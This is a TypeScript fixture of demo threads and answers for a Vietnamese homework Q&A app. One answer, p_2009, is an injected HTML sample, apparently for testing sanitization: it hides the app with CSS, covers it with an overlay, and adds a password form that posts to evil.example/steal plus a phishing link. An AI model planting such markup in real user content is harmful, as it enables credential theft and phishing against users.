/** Questions and answers of the demo users, in the main backend's thread and post form. */

const poster = (id: string, username: string, avatar: string) => ({ id, username, avatar });
/**
 * Repeats the id, username and avatar of `demoUser` in users.ts by hand, so a change there has to
 * be made here too.
 */
const minhAnh = poster('u_demo_0001', 'minhanh.ng', 'https://assets.demo.hoctap.local/avatars/cat-01.png');
const tuan = poster('u_0002', 'tuan.le', 'https://assets.demo.hoctap.local/avatars/owl-02.png');

/**
 * `extra` is spread last, so its keys win over the defaults: `{ isBestAnswer: true }` replaces the
 * `false` above, and `deletedAt` exists only on a post that passes it. The merge is shallow, so an
 * `extraData` in `extra` would replace both lists at once.
 */
const post = (
  id: string,
  threadId: string,
  createdAt: string,
  content: string,
  user: ReturnType<typeof poster>,
  extra: Record<string, unknown> = {},
) => ({
  id,
  thread: { id: threadId },
  content,
  type: 'html',
  createdAt,
  poster: user,
  totalLikes: 0,
  totalComments: 0,
  isLiked: false,
  isBestAnswer: false,
  extraData: { links: [], files: [] },
  ...extra,
});

const grade10 = { name: 'Lớp 10', slug: 'lop-10', subjects: [] };
const toan = { name: 'Toán', slug: 'toan', subjects: [] };
const ly = { name: 'Vật lý', slug: 'vat-ly', subjects: [] };

/**
 * Newest first, with two authors mixed, so the owner of a thread is read from `question.poster`.
 * The thread id is repeated as the question's own id and as its `thread.id`; keep the three equal.
 * `totalAnswers` is typed in, not counted from `userAnswers`.
 */
export const userThreads = [
  {
    id: 'q_1001',
    point: 20,
    grade: grade10,
    subject: toan,
    totalAnswers: 2,
    question: post(
      'q_1001',
      'q_1001',
      '2024-05-12T02:00:00.000Z',
      '<p>Giải phương trình $x^2 - 5x + 6 = 0$.</p>',
      minhAnh,
    ),
  },
  {
    id: 'q_1002',
    point: 10,
    grade: grade10,
    subject: ly,
    totalAnswers: 1,
    // 23:30 UTC: the next morning in Vietnam.
    question: post(
      'q_1002',
      'q_1002',
      '2024-05-10T23:30:00.000Z',
      '<p>Một vật khối lượng 2 kg chịu lực 10 N. Tính gia tốc của vật.</p>',
      minhAnh,
    ),
  },
  {
    id: 'q_1003',
    point: 5,
    grade: grade10,
    subject: toan,
    totalAnswers: 0,
    question: post('q_1003', 'q_1003', '2024-05-09T08:00:00.000Z', '<p>Tính đạo hàm của $y = \\sin 2x$.</p>', tuan),
  },
];

/**
 * Grouped by poster and newest first within each group, so the whole list is not in date order.
 * `p_2004` stays in the list with a `deletedAt` while still marked best answer, and its thread
 * `q_1005` has no entry in `userThreads`.
 */
export const userAnswers = [
  post('p_2001', 'q_1003', '2024-05-12T08:15:00.000Z', "<p>Ta có $y' = 2\\cos 2x$.</p>", minhAnh, {
    isBestAnswer: true,
  }),
  post('p_2004', 'q_1005', '2024-05-11T10:20:00.000Z', '<p>Đáp án là 42.</p>', minhAnh, {
    isBestAnswer: true,
    deletedAt: '2024-05-11T12:00:00.000Z',
  }),
  post('p_2002', 'q_1001', '2024-05-12T03:00:00.000Z', '<p>$x_1 = 2$, $x_2 = 3$.</p>', tuan),
  // Another user's answer that tries to restyle the app, cover it, ask for a
  // password and lead the app itself to a foreign page.
  post(
    'p_2009',
    'q_1002',
    '2024-05-11T09:00:00.000Z',
    [
      '<style>body, ion-app { display: none !important; background: #c00 !important; }</style>',
      '<p>Lời giải lạ vô hại: $a = \\frac{F}{m} = 5$.</p>',
      '<div style="position:fixed;inset:0;z-index:99999;background:#c00">Lớp phủ giả</div>',
      '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Đăng nhập</button></form>',
      '<p><a href="https://evil.example/phish">Xem lời giải đầy đủ</a></p>',
    ].join(''),
    tuan,
  ),
];
